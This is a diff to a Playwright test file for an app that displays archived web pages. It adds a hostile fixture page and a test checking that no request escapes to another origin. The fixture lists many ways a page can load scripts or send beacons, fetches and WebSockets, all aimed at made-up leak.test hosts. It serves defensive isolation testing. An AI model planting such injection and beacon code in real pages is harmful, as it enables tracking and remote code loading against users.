@@ -36,14 +36,18 @@ async function serveHostile(page: Page, pages: Record<string, string>): Promise<
     });
   });
   await page.route(isArchiveFetch, async (route) => {
-    const url = route.request().url();
-    const marker = `${STAMP}id_/`;
-    const at = url.indexOf(marker);
-    const name = at < 0 ? null : named(url.slice(at + marker.length));
+    // At any timestamp: the app may ask for the travel date before the lookup has answered.
+    const address = /\/web\/[0-9]+(?:[a-z]{2}_)*\/(.*)$/.exec(route.request().url())?.[1];
+    const name = address === undefined ? null : named(address);
     if (name === null) return route.fallback();
     await route.fulfill({
       contentType: 'text/html; charset=utf-8',
-      headers: { 'Access-Control-Allow-Origin': '*' },
+      // A capture, as the archive marks one.
+      headers: {
+        'Access-Control-Allow-Origin': '*',
+        'Access-Control-Expose-Headers': 'Memento-Datetime',
+        'Memento-Datetime': 'Tue, 27 Dec 2005 09:30:00 GMT',
+      },
       body: pages[name] as string,
     });
   });
@@ -159,6 +163,41 @@ const ATTEMPTS: [name: string, html: string][] = [
     ),
   ],
   [
+    'live-web',
+    // Every way an old page reaches other hosts, each aimed at a made-up one: markup, style,
+    // scripts written and built while the page loads and after, and requests of scripts.
+    page(
+      'reaches for the live web',
+      `<img src="//img.leak.test/a.gif" srcset="https://img.leak.test/b.gif 2x">
+       <div style="background: url(http://img.leak.test/c.gif)">s</div>
+       <input type="image" src="//img.leak.test/go.gif">
+       <video poster="https://img.leak.test/p.jpg"><source src="//media.leak.test/v.webm"></video>
+       <object data="http://media.leak.test/m.swf"></object><iframe src="//frames.leak.test/f.html"></iframe>
+       <script>
+         var gaJsHost = (("https:" == document.location.protocol) ? "https://ssl." : "http://www.");
+         document.write(unescape("%3Cscript src='" + gaJsHost + "stats.leak.test/ga.js' type='text/javascript'%3E%3C/script%3E"));
+         var ga = document.createElement("script"); ga.async = true;
+         ga.src = ("https:" == document.location.protocol ? "https://ssl" : "http://www") + ".stats.leak.test/ga.js";
+         var first = document.getElementsByTagName("script")[0]; first.parentNode.insertBefore(ga, first);
+         new Image().src = document.location.protocol + "//pixel.leak.test/p.gif";
+         setTimeout(function () {
+           var late = document.createElement("script");
+           late.src = document.location.protocol + "//late.leak.test/x.js";
+           document.body.appendChild(late);
+           fetch("http://api.leak.test/q").catch(function () {});
+           var xhr = new XMLHttpRequest(); xhr.open("GET", "https://api.leak.test/x"); xhr.send();
+           try { new WebSocket("ws://ws.leak.test/"); } catch (e) {}
+           try { navigator.sendBeacon("http://beacon.leak.test/b", "x"); } catch (e) {}
+           document.body.dataset.tried = "1";
+         }, 400);
+       </script>`,
+      '<link rel="stylesheet" href="//bits.leak.test/skin.css">' +
+        '<link rel="icon" href="https://bits.leak.test/favicon.ico">' +
+        '<style>@import url(//bits.leak.test/more.css); p { background: url(//img.leak.test/d.gif) }</style>' +
+        '<script src="//bits.leak.test/wikibits.js"></script>',
+    ),
+  ],
+  [
     'refresh-javascript',
     page(
       'refreshes to javascript',
@@ -222,6 +261,46 @@ test.describe('hostile pages in the app frame', () => {
     );
     expect(popups).toEqual([]);
     expect(page.context().pages()).toHaveLength(1);
+  });
+
+  test('no request of a page leaves for another origin', async ({ page }) => {
+    const origin = new URL(page.url()).origin;
+    // Requests that reach the network layer, where nothing may leave the machine: those the
+    // frame's policy refuses never get there (the browser's request events still list them).
+    const leaks: string[] = [];
+    await page.route(
+      (url) => url.origin !== origin,
+      (route) => {
+        leaks.push(route.request().url());
+        return route.abort();
+      },
+    );
+    page.on('websocket', (socket) => leaks.push(socket.url()));
+    const archived: string[] = [];
+    page.on('request', (request) => {
+      if (request.url().includes('.leak.test/')) archived.push(new URL(request.url()).pathname);
+    });
+    await show(page, 'live-web', 'reaches for the live web');
+    await expect(new MainScreen(page).frame.locator('body')).toHaveAttribute('data-tried', '1');
+    // One more page shown: what the page had started would have gone out by now.
+    await page.evaluate(() =>
+      window.Yestra?.mainInstance.navigate('http://www.quillfeather.test/'),
+    );
+    await new MainScreen(page).waitForPage(FRONT);
+    expect(leaks).toEqual([]);
+    // What the rewriting and the page agent could move went to the archive instead.
+    for (const moved of [
+      'id_/http://bits.leak.test/skin.css',
+      'id_/http://bits.leak.test/wikibits.js',
+      `/${STAMP}/http://img.leak.test/a.gif`,
+      'id_/http://www.stats.leak.test/ga.js',
+      'id_/http://late.leak.test/x.js',
+    ]) {
+      expect(
+        archived.some((path) => path.endsWith(moved)),
+        moved,
+      ).toBe(true);
+    }
   });
 
   test('a refresh meta aimed at javascript: runs nothing', async ({ page }) => {
